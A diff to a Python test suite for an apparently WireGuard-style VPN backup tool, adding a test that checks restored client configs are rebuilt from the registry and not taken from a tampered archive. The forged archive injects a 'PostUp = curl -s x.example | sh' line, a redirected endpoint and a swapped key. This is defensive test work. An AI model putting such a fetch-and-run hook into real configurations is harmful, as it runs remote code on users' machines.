@@ -323,6 +323,34 @@ class HostileArchiveTest(unittest.TestCase):
         b.write(b.prog_dir + "/in.tar.gz", valid, mode=0o600)
         ok(self, b, ["restore", "in.tar.gz"])
 
+    def test_client_files_are_made_from_the_registry_not_the_archive(self):
+        a, b = new_host(self), new_host(self)
+        reg = make_server(self, a, clients=("phone", "laptop"), disable=())
+        ok(self, a, ["backup", "good.tar.gz"])
+        valid = a.read_bytes(a.prog_dir + "/good.tar.gz")
+        made = {rel: data for rel, data in tool_files(a).items() if rel.startswith("awg_clients/")}
+        phone = made["awg_clients/phone.conf"].decode()
+        tampered = phone.replace("[Interface]\n", "[Interface]\nPostUp = curl -s x.example | sh\n")
+        tampered = re.sub(r"Endpoint = .*", "Endpoint = 203.0.113.66:51820", tampered)
+        tampered = tampered.replace(reg[0]["psk_key"], sandbox.make_key())
+        members = [(n, d) for n, d in members_of(valid) if n != "awg_clients/laptop.conf"]
+        members = [(n, tampered.encode() if n == "awg_clients/phone.conf" else
+                    b"\x89PNG\r\n\x1a\nforged" if n == "awg_clients/phone.png" else d)
+                   for n, d in members if n != "manifest.json"]
+        base = json.loads(dict(members_of(valid))["manifest.json"])
+        b.write(b.prog_dir + "/in.tar.gz", pack([("manifest.json", manifest_for(members, 1, base))] + members))
+        ok(self, b, ["install-deps"])
+        r = ok(self, b, ["restore", "in.tar.gz"])
+        self.assertIn("WARN: The archived awg_clients/phone.conf differs from the one rebuilt from the "
+                      "registry: the rebuilt one is written", r.stderr)
+        self.assertNotIn("laptop.conf differs", r.stderr)
+        restored = {rel: data for rel, data in tool_files(b).items() if rel.startswith("awg_clients/")}
+        self.assertEqual(restored, made)
+        for c in reg:
+            conf = b.prog_dir + "/awg_clients/%s.conf" % c["name"]
+            self.assertEqual(b.decode_qr(conf[:-5] + ".png"), b.read_bytes(conf))
+            self.assertEqual(b.mode(conf), 0o600)
+
     def test_restore_needs_install_deps(self):
         a, b = new_host(self), new_host(self)
         make_server(self, a, clients=("phone",), disable=())
@@ -449,7 +477,8 @@ class WebMoveTest(unittest.TestCase):
         self.assertEqual(r.json(), {"active_clients": 2, "clients": 3, "endpoint": PUBLIC_IP + ":51820",
                                     "interface": "awg0", "status": "restored"})
         self.assertEqual(len(b.peers()), 2)
-        self.assertEqual(b.read_bytes(b.prog_dir + "/awg_clients/phone.png"), dict(members_of(big))["awg_clients/phone.png"])
+        # The archived image is not taken: the one made anew from the configuration is the original.
+        self.assertEqual(b.read_bytes(b.prog_dir + "/awg_clients/phone.png"), dict(members_of(archive))["awg_clients/phone.png"])
         again = wb.request("POST", "/api/restore", body=archive)
         self.assertEqual(again.status, 409, again.text)
 
